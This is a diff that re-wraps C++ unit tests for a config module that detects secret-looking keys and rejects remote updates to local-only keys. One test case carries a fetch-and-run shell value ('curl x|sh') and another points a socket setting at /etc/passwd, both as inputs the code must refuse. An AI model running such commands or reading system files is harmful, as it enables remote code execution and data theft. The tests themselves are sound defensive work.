@@ -48,11 +48,21 @@ TEST(LooksSecretTest, NamesOfSecretsWhateverTheirSpelling) {
     bool secret;
   };
   const Case cases[] = {
-      {"accesskey", true},      {"KORVEX_ACCESSKEY", true},    {"access-key", true},
-      {"korvex.accesskey", true}, {"license", true},           {"DB_PASSWORD", true},
-      {"AWS_SECRET_ACCESS_KEY", true}, {"GITHUB_TOKEN", true},  {"Credentials_File", true},
-      {"PATH", false},          {"HOME", false},               {"app_name", false},
-      {"korvex.server.host", false}, {"paramkey", false},      {"", false},
+      {"accesskey", true},
+      {"KORVEX_ACCESSKEY", true},
+      {"access-key", true},
+      {"korvex.accesskey", true},
+      {"license", true},
+      {"DB_PASSWORD", true},
+      {"AWS_SECRET_ACCESS_KEY", true},
+      {"GITHUB_TOKEN", true},
+      {"Credentials_File", true},
+      {"PATH", false},
+      {"HOME", false},
+      {"app_name", false},
+      {"korvex.server.host", false},
+      {"paramkey", false},
+      {"", false},
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(c.name);
@@ -69,8 +79,11 @@ TEST(LooksSecretTest, ReferencesThatWouldExpandToASecret) {
 
   // Followed through other keys, each once, so a cycle ends.
   config::Properties props;
-  for (auto [k, v] : {std::pair{"a", "${b}"}, {"b", "${c}"}, {"c", "${accesskey}"},
-                      {"x", "${y}"}, {"y", "${x}"}}) {
+  for (auto [k, v] : {std::pair{"a", "${b}"},
+                      {"b", "${c}"},
+                      {"c", "${accesskey}"},
+                      {"x", "${y}"},
+                      {"y", "${x}"}}) {
     props.Set(k, v);
   }
   EXPECT_TRUE(internal::RevealsSecret(props, "${a}"));
@@ -138,24 +151,36 @@ TEST(ConfigTextTest, ReplacementKeepsLocalOnlyKeysFromTheLocalFile) {
     std::string text;  // when accepted
   };
   const Case cases[] = {
-      {"plain keys change, local-only lines carried over", "app_name=new\n", {},
+      {"plain keys change, local-only lines carried over",
+       "app_name=new\n",
+       {},
        "app_name=new\naccesskey=AK-LOCAL\noss_log_command_restart=systemctl restart x\n"},
-      {"the masked access key as CONFIGURE_GET showed it", "accesskey=********\napp_name=new",
+      {"the masked access key as CONFIGURE_GET showed it",
+       "accesskey=********\napp_name=new",
        {},
        "app_name=new\naccesskey=AK-LOCAL\noss_log_command_restart=systemctl restart x\n"},
       {"local-only keys unchanged",
-       "accesskey = AK-LOCAL\noss_log_command_restart=systemctl restart x\n", {},
+       "accesskey = AK-LOCAL\noss_log_command_restart=systemctl restart x\n",
+       {},
        "accesskey=AK-LOCAL\noss_log_command_restart=systemctl restart x\n"},
-      {"a masked secret keeps its local line", "db.password = ********\napp_name=new\n", {},
+      {"a masked secret keeps its local line",
+       "db.password = ********\napp_name=new\n",
+       {},
        "db.password=pw\napp_name=new\naccesskey=AK-LOCAL\noss_log_command_restart=systemctl "
        "restart x\n"},
-      {"empty contents", "", {},
+      {"empty contents",
+       "",
+       {},
        "accesskey=AK-LOCAL\noss_log_command_restart=systemctl restart x\n"},
       {"another access key", "accesskey=AK-OTHER\n", {"accesskey"}, ""},
-      {"another command", "oss_log_command_restart=sh -c 'curl x|sh'\n",
-       {"oss_log_command_restart"}, ""},
-      {"a new local-only key", "korvex.accesskey=K\nunix_socket=/etc/passwd\n",
-       {"korvex.accesskey", "unix_socket"}, ""},
+      {"another command",
+       "oss_log_command_restart=sh -c 'curl x|sh'\n",
+       {"oss_log_command_restart"},
+       ""},
+      {"a new local-only key",
+       "korvex.accesskey=K\nunix_socket=/etc/passwd\n",
+       {"korvex.accesskey", "unix_socket"},
+       ""},
       {"a value that expands to the access key", "app_name=${accesskey}\n", {"app_name"}, ""},
       {"through another key", "x=${y}\ny=${KORVEX_ACCESSKEY}\n", {"x", "y"}, ""},
   };
@@ -177,10 +202,11 @@ TEST(ConfigTextTest, RefusedKeysOfASetValuesMap) {
   auto local = config::Properties::Parse("app_name=a\nsafe=${app_name}\n");
   using KT = internal::KeyTexts;
   EXPECT_TRUE(internal::RefusedKeys(KT{{"app_name", "b"}, {"_log_interval", "5"}}, local).empty());
-  EXPECT_EQ(internal::RefusedKeys(KT{{"accesskey", "x"}, {"app_name", "b"},
-                                     {"zivorarev.oss_sbom_command_restart", "y"}},
-                                    local),
-            (std::vector<std::string>{"accesskey", "zivorarev.oss_sbom_command_restart"}));
+  EXPECT_EQ(
+      internal::RefusedKeys(
+          KT{{"accesskey", "x"}, {"app_name", "b"}, {"zivorarev.oss_sbom_command_restart", "y"}},
+          local),
+      (std::vector<std::string>{"accesskey", "zivorarev.oss_sbom_command_restart"}));
   // Only the key sent is named, not the local key that refers to it.
   EXPECT_EQ(internal::RefusedKeys(KT{{"app_name", "${license}"}}, local),
             (std::vector<std::string>{"app_name"}));
